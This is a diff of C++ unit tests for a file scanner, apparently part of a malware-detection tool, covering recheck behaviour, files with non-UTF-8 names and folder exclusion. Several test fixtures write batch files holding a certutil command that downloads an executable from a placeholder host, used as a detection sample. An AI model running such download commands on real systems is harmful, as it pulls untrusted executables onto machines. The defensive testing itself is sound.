@@ -127,6 +127,24 @@ TEST_F(ScanRun, ClosesEarlierFindingsOnlyAfterAFullLook) {
   EXPECT_THAT(store_->get_scan_history(10).value(), SizeIs(0));
 }
 
+TEST_F(ScanRun, ARecheckFindsNothingNewInTheSameFiles) {
+  write("one.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  write("two.bat", "certutil -urlcache -split -f http://x.invalid/b b.exe\r\n");
+  scan("custom");
+  const auto found = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
+  ASSERT_THAT(found, SizeIs(2));
+  scan("recheck");
+  const auto again = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
+  ASSERT_THAT(again, SizeIs(2));
+  for (const auto& before : found) {
+    const auto same = std::ranges::find(again, before.id, &db::ThreatLogEntry::id);
+    ASSERT_NE(same, again.end());
+    EXPECT_EQ(same->detected_at, before.detected_at);
+    EXPECT_EQ(same->source, "scan:custom");
+    EXPECT_TRUE(now().reviewable_ids.contains(before.id));
+  }
+}
+
 TEST_F(ScanRun, ClosesEarlierFindingsThatAreExcludedOrTrustedByNow) {
   const std::string content = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
   write("one.bat", content);
@@ -147,6 +165,26 @@ TEST_F(ScanRun, ClosesEarlierFindingsThatAreExcludedOrTrustedByNow) {
   for (const auto& row : store_->threat_log_rows(db::ThreatFilter::Everything, 10).value()) {
     EXPECT_EQ(row.action, "allowed");
   }
+}
+
+TEST_F(ScanRun, FindsFilesAgainWhoseNamesAreNoValidText) {
+  std::filesystem::create_directory(files_ / "f\xFC");
+  const std::vector<std::string> names = {"f\xFC/run.bat", "m\xFCller.bat", "m\xFDller.bat"};
+  for (const std::string& name : names) write(name, "certutil -urlcache -f http://x.invalid/a a.exe\r\n");
+  scan("custom");
+  const auto waiting = [&] {
+    std::vector<std::string> paths;
+    for (const auto& finding : store_->unresolved_findings().value()) paths.push_back(finding.path);
+    return paths;
+  };
+  EXPECT_THAT(waiting(),
+              testing::UnorderedElementsAre(files_ / names[0], files_ / names[1], files_ / names[2]));
+  write(names[1], "clean");
+  scan("recheck");
+  EXPECT_THAT(waiting(), testing::UnorderedElementsAre(files_ / names[0], files_ / names[2]));
+  store_->exclude_folder((files_ / "f\xFC").native()).value();
+  scan("recheck");
+  EXPECT_THAT(waiting(), ElementsAre(files_ / names[2]));
 }
 
 TEST_F(ScanRun, ACancelledScanWritesNothingIntoTheNext) {
